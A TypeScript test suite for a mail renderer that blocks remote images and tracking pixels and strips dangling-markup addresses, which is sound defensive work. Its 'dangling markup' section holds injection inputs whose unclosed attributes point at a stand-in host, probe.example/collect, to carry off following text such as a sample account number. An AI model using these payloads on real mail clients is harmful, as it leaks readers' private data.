// Every way a mail body can load an image follows one rule: a tracker (by
// the service tables, or a remote image of a hidden element) is removed also
// when images are allowed, any other remote image is blocked and counted
// until then, and an address carrying dangling markup is never loaded.
import { beforeEach, describe, expect, it } from 'vitest';
import { clearRenderCacheForTests, renderMailHtml } from './renderMail.ts';
import { findTrackingPixels } from './tracking.ts';

beforeEach(() => clearRenderCacheForTests());

const render = (content: string, showImages: boolean) => {
  const result = renderMailHtml(content, { showImages, origin: '' });
  return { ...result, body: new DOMParser().parseFromString(result.html, 'text/html').body.innerHTML };
};

/** Whether the output still names the probe host anywhere the browser would load from. */
const live = (html: string) =>
  /\s(?:src|srcset|poster|background|href|xlink:href|fill|filter|style)="[^"]*probe\.example/i.test(html) ||
  /<style[^>]*>[^<]*probe\.example/i.test(html);

// [kind, a visible image at address a, a hidden one at address a]
const kinds: [string, (a: string) => string, (a: string) => string][] = [
  ['img src', (a) => `<img src="${a}" alt="Bild" width="200">`, (a) => `<img src="${a}" width="1" height="1">`],
  ['img srcset', (a) => `<img srcset="${a} 2x" alt="Bild" width="200">`, (a) => `<img srcset="${a} 1x" width="1" height="1">`],
  ['picture source', (a) => `<picture><source srcset="${a}"><img alt="Bild" width="200"></picture>`, (a) => `<picture><source srcset="${a}"><img width="1" height="1"></picture>`],
  ['video poster', (a) => `<video poster="${a}" width="300"></video>`, (a) => `<video poster="${a}" width="1" height="1"></video>`],
  ['table background', (a) => `<table background="${a}"><tr><td>x</td></tr></table>`, (a) => `<table background="${a}" width="1" height="1"><tr><td></td></tr></table>`],
  ['tbody background', (a) => `<table><tbody background="${a}"><tr><td>x</td></tr></tbody></table>`, (a) => `<table><tbody background="${a}" style="display:none"><tr><td>x</td></tr></tbody></table>`],
  ['thead background', (a) => `<table><thead background="${a}"><tr><td>x</td></tr></thead></table>`, (a) => `<table><thead background="${a}" style="visibility:hidden"><tr><td>x</td></tr></thead></table>`],
  ['tfoot background', (a) => `<table><tfoot background="${a}"><tr><td>x</td></tr></tfoot></table>`, (a) => `<table style="display:none"><tfoot background="${a}"><tr><td>x</td></tr></tfoot></table>`],
  ['style background', (a) => `<div style="background-image:url('${a}')">x</div>`, (a) => `<div style="width:1px;height:1px;background:url(${a})"></div>`],
  ['image-set()', (a) => `<div style='background-image:image-set("${a}" 1x)'>x</div>`, (a) => `<div style='width:1px;height:1px;background-image:image-set("${a}" 1x)'></div>`],
  ['-webkit-image-set()', (a) => `<div style="background-image:-webkit-image-set(url(${a}) 1x)">x</div>`, (a) => `<div style="display:none;background-image:-webkit-image-set(url(${a}) 1x)"></div>`],
  ['list-style-image', (a) => `<ul style="list-style-image:url(${a})"><li>x</li></ul>`, (a) => `<ul style="opacity:0;list-style-image:url(${a})"><li>x</li></ul>`],
  ['SVG image href', (a) => `<svg width="100" height="100"><image href="${a}" width="100" height="100"/></svg>`, (a) => `<svg width="1" height="1"><image href="${a}" width="1" height="1"/></svg>`],
  ['SVG image xlink:href', (a) => `<svg width="100" height="100"><image xlink:href="${a}" width="100" height="100"/></svg>`, (a) => `<svg width="100" height="100"><image xlink:href="${a}" width="0" height="0"/></svg>`],
  [
    'SVG feImage',
    (a) => `<svg width="100" height="100"><filter id="f"><feImage href="${a}"/></filter><rect filter="url(#f)" width="100" height="100"/></svg>`,
    (a) => `<svg width="1" height="1"><filter id="g"><feImage href="${a}"/></filter><rect filter="url(#g)" width="1" height="1"/></svg>`,
  ],
  ['SVG presentation attribute', (a) => `<svg width="100" height="100"><rect fill="url(${a}#p)" width="100" height="100"/></svg>`, (a) => `<svg width="1" height="1"><rect fill="url(${a}#p)" width="1" height="1"/></svg>`],
];

describe('every image kind', () => {
  it.each(kinds)('%s: blocked and counted until images are allowed, then loaded', (_, visible) => {
    const html = visible('https://probe.example/bild.png');
    const blocked = render(html, false);
    expect(live(blocked.body)).toBe(false);
    expect(blocked.blocked).toBe(1);
    const shown = render(html, true);
    expect(shown.blocked).toBe(0);
    expect(live(shown.body)).toBe(true);
    expect(findTrackingPixels(html)).toEqual([]);
  });

  it.each(kinds)('%s: a hidden pixel is a tracker and never loads', (_, _visible, hidden) => {
    const html = hidden('https://probe.example/px');
    expect(findTrackingPixels(html).map((hit) => hit.provider)).toEqual(['probe.example']);
    for (const showImages of [false, true]) {
      const out = render(html, showImages);
      expect(live(out.body)).toBe(false);
      expect(out.blocked).toBe(0);
    }
  });

  it.each(kinds)('%s: a known tracker address never loads, however visible', (_, visible) => {
    const html = visible('https://sendgrid.net/wf/open?u=1');
    expect(findTrackingPixels(html).map((hit) => hit.provider)).toEqual(['SendGrid']);
    const out = render(html, true);
    expect(out.body).not.toContain('sendgrid.net');
    expect(render(html, false).blocked).toBe(0);
  });

  it('finds trackers in style elements by their address, also in image-set() strings and font faces', () => {
    const html =
      '<style>.a{background:image-set("https://sendgrid.net/wf/open?u=2" 1x)} .b{background:url(https://probe.example/ok.png)}' +
      ' @font-face{font-family:x;src:url(https://mailtrack.io/f.woff)}</style><p class="a b">x</p>';
    expect(findTrackingPixels(html).map((hit) => hit.provider)).toEqual(['SendGrid', 'Mailtrack']);
    const shown = render(html, true).body;
    expect(shown).not.toContain('sendgrid.net');
    expect(shown).not.toContain('mailtrack.io');
    expect(shown).toContain('url(https://probe.example/ok.png)');
    expect(render(html, false).blocked).toBe(1);
  });

  it('counts a mail whose only images are SVG or image-set() references, so it offers "Bilder anzeigen"', () => {
    expect(render('<svg width="50" height="50"><image href="https://probe.example/a.png" width="50" height="50"/></svg>', false).blocked).toBe(1);
    expect(render('<p style=\'background:image-set("https://probe.example/a.png" 1x)\'>x</p>', false).blocked).toBe(1);
  });

  it('drops remote references of SVG elements that show no image', () => {
    const html = '<svg><defs><pattern id="p" href="https://probe.example/p.svg#x"/><linearGradient id="g" xlink:href="https://probe.example/g.svg#y"/></defs><a href="https://example.org/">Link</a></svg>';
    for (const showImages of [false, true]) {
      const out = render(html, showImages).body;
      expect(out).not.toContain('probe.example');
      expect(out).toContain('href="https://example.org/"');
    }
  });

  it('keeps local references: inline pictures and fragments of the body', () => {
    const out = render('<svg width="10" height="10"><linearGradient id="g"/><rect fill="url(#g)" width="10" height="10"/></svg><div style="background:url(data:image/png;base64,AA==)">x</div>', false).body;
    expect(out).toContain('fill="url(#g)"');
    expect(out).toContain('url(data:image/png;base64,AA==)');
  });
});

describe('dangling markup', () => {
  // An attribute that never closes swallows the text behind it into the
  // address, up to the next quote of the same kind.
  const secret = (q: string) => `\n<p>Kontonummer DE02 1203 0000 0000 2020 51</p>\n<p class=${q}gruss${q}>Gruß</p>`;
  it.each([
    ['img src', `<p>Hallo</p><img src="https://probe.example/collect?${secret('"')}`],
    ['img srcset', `<p>Hallo</p><img srcset="https://probe.example/collect?${secret('"')}`],
    ['table background', `<table background='https://probe.example/collect?${secret("'")}<tr><td>x</td></tr></table>`],
    ['tbody background', `<table><tbody background="https://probe.example/collect?${secret('"')}<tr><td>x</td></tr></tbody></table>`],
    ['SVG image', `<svg><image href="https://probe.example/collect?${secret('"')}</svg>`],
    // CSS never loads from an unclosed url(); it is taken apart all the same.
    ['a style background', `<div style="background:url('https://probe.example/collect?${secret('"')}</div>`, /url\(/i],
    ['a quote in the address', `<img src='https://probe.example/collect?a="b' alt="x">`],
  ])('%s: the address is dropped before it can be allowed', (_, html, trace: RegExp = /probe\.example/) => {
    for (const showImages of [false, true]) {
      const out = render(html, showImages);
      expect(out.body).not.toMatch(trace);
      expect(out.blocked).toBe(0);
    }
  });

  it('keeps a srcset written over several lines', () => {
    const out = render('<img src="https://probe.example/a.png" srcset="https://probe.example/a.png 1x,\n  https://probe.example/b.png 2x" alt="x">', true).body;
    expect(out).toContain('srcset="https://probe.example/a.png 1x,\n  https://probe.example/b.png 2x"');
  });

  it('leaves an inline data: picture alone, whatever it holds', () => {
    const svg = "data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'/>";
    expect(render(`<img src="${svg}" alt="x">`, false).body).toContain('src="data:image/svg+xml');
  });
});
